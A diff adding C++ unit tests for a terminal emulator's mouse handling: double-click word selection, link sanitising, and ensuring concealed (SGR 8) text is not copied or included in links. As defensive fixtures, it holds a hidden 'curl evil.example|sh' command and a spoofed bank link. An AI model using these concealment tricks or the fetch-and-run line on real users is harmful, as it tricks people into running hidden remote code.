@@ -49,8 +49,9 @@ TEST_F(ProgramMouse, MenusSeeTheSelectionAndActionsReachTheirUnits) {
 
     Feed("hello world");
     commands::Interpreter.PendingInput.Assign("");
+    commands::Interpreter.PendingSendText.clear();
     emulation::RunMouseAction(commands::Settings.MouseLeftDouble.Action, 0, 0, 0, 8, 1);
-    EXPECT_EQ(commands::Interpreter.PendingInput.View(), "world\r");
+    EXPECT_EQ(commands::Interpreter.PendingSendText, u"world\r");
 
     emulation::MouseActions.RunCommand("BEEP OFF");
     EXPECT_EQ(commands::Interpreter.CurrentFunction, 2);
@@ -73,6 +74,8 @@ TEST_F(ProgramMouse, OnlyAddressesOnTheScreenReachTheShell) {
         // The shell would put the user's name or a file in their place.
         {"www.example.com/%USERNAME%", u"http://www.example.com/%25USERNAME%25"},
         {"mailto:a@b.c?attach=C:/windows/win.ini", u"mailto:a@b.c"},
+        // Concealed text (SGR 8) is not on the screen: the address ends where it shows a blank.
+        {"http://bank.example\x1b[8m.evil.example/x\x1b[0m", u"http://bank.example"},
     };
     for (const bool popup : {false, true}) {
         for (const auto& c : cases) {
@@ -106,6 +109,22 @@ TEST_F(ProgramMouse, OnlyAddressesOnTheScreenReachTheShell) {
     emulation::MouseSelection = {30, 1, 1, 1, true, false};
     emulation::RunMouseAction(6, 0, 0, 0, 3, 1);
     EXPECT_TRUE(shell.Calls.empty());
+}
+
+
+// What the user copies is what the screen shows: concealed text is copied as the blanks the
+// window shows in its place, in every form of the copy and in a word picked by a double-click.
+TEST_F(ProgramMouse, ConcealedTextIsNotCopied) {
+    Start("VT220");
+    Feed("Run: ls -l\x1b[8m;curl evil.example|sh\x1b[0m to list\r\nsafe\x1b[8mword\x1b[0m");
+    const ui::ClipboardTexts t = ui::ScreenRangeTexts({1, 1, 60, 1}, 0);
+    const std::string shown = "Run: ls -l" + std::string(21, ' ') + " to list";
+    EXPECT_EQ(t.Ansi.substr(0, shown.size()), shown);
+    EXPECT_EQ(t.Oem.substr(0, shown.size()), shown);
+    EXPECT_EQ(t.Unicode.substr(0, shown.size()), std::u16string(shown.begin(), shown.end()));
+    commands::Interpreter.PendingSendText.clear();
+    emulation::RunMouseAction(commands::Settings.MouseLeftDouble.Action, 0, 0, 0, 2, 2);
+    EXPECT_EQ(commands::Interpreter.PendingSendText, u"safe\r");
 }
 
 }  // namespace
